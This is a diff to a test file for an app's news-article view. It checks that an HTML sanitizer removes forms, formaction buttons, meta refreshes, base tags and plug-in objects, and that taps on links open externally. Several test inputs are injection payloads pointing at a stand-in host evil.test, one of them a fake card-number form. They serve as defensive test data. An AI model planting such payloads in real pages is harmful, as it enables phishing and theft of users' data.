@@ -260,18 +260,54 @@ describe('the article body', () => {
     expect(html).toContain('<a href="https://school.test/more" target="_blank" rel="noopener noreferrer">更多</a>');
   });
 
-  it('a tap on a link opens it outside and leaves the app where it is', async () => {
+  it.each([
+    ['a form with its controls', '<form action="https://evil.test/c"><label>卡号<input name="card"></label><button>提交</button></form>'],
+    ['a button with formaction', '<p><button formaction="https://evil.test/c" formmethod="post">领取</button></p>'],
+    ['an image submit', '<input type="image" src="x.png" formaction="https://evil.test/c">'],
+    ['choices and text areas', '<fieldset><legend>选项</legend><select><option>一</option></select><textarea>留言</textarea></fieldset>'],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/c">'],
+    ['a base address', '<base href="https://evil.test/"><a href="more">更多</a>'],
+    ['a plug-in object', '<object data="https://evil.test/c.swf"></object><embed src="https://evil.test/c.swf">'],
+  ])('keeps nothing that submits or navigates: %s', (_, html) => {
+    const kept = document.createElement('div');
+    kept.innerHTML = sanitizeHtml(html);
+    const navigating = 'form, input, button, select, option, textarea, fieldset, label, meta, base, object, embed';
+    expect(kept.querySelectorAll(navigating)).toHaveLength(0);
+    expect(kept.querySelectorAll('[action], [formaction], [formmethod], [method]')).toHaveLength(0);
+  });
+
+  it('keeps the text of what it removes', () => {
+    expect(sanitizeHtml('<form><label>卡号</label><button>提交</button></form>')).toBe('卡号提交');
+  });
+
+  it.each([
+    ['a link', '<a href="https://school.test/more"><b>这里</b></a>'],
+    ['a relative link', '<a href="/more"><b>这里</b></a>'],
+    [
+      'an image map area',
+      '<img usemap="#m" alt="图" src="x.png"><map name="m"><area id="area-1" shape="default" href="https://school.test/more"></map>',
+    ],
+    ['an SVG link', '<svg><a href="https://school.test/more"><text>这里</text></a></svg>'],
+    ['an SVG xlink', '<svg><a xlink:href="https://school.test/more"><text>这里</text></a></svg>'],
+  ])('a tap on %s opens it outside and leaves the app where it is', async (_, content) => {
     const open = vi.spyOn(window, 'open').mockReturnValue(null);
-    await openDetail(
-      { idString: 'news-1' },
-      answer({ content: '<p>详见<a href="https://school.test/more"><b>这里</b></a>,或<a href="mailto:office@school.test">来信</a></p>' }),
-    );
+    await openDetail({ idString: 'news-1' }, answer({ content }));
     const event = new MouseEvent('click', { bubbles: true, cancelable: true });
-    await act(async () => void screen.getByText('这里').dispatchEvent(event));
+    const target = document.getElementById('area-1') ?? screen.getByText('这里');
+    await act(async () => void target.dispatchEvent(event));
     expect(event.defaultPrevented).toBe(true);
-    expect(open).toHaveBeenCalledWith('https://school.test/more', '_blank', 'noopener,noreferrer');
-    await tap(screen.getByText('来信'));
-    expect(open).toHaveBeenCalledTimes(1);
+    const address = content.includes('"/more"') ? `${location.origin}/more` : 'https://school.test/more';
+    expect(open).toHaveBeenCalledWith(address, '_blank', 'noopener,noreferrer');
+    open.mockRestore();
+  });
+
+  it('a tap on a link that is no web address does nothing', async () => {
+    const open = vi.spyOn(window, 'open').mockReturnValue(null);
+    await openDetail({ idString: 'news-1' }, answer({ content: '<p>或<a href="mailto:office@school.test">来信</a></p>' }));
+    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
+    await act(async () => void screen.getByText('来信').dispatchEvent(event));
+    expect(event.defaultPrevented).toBe(true);
+    expect(open).not.toHaveBeenCalled();
     open.mockRestore();
   });
 });
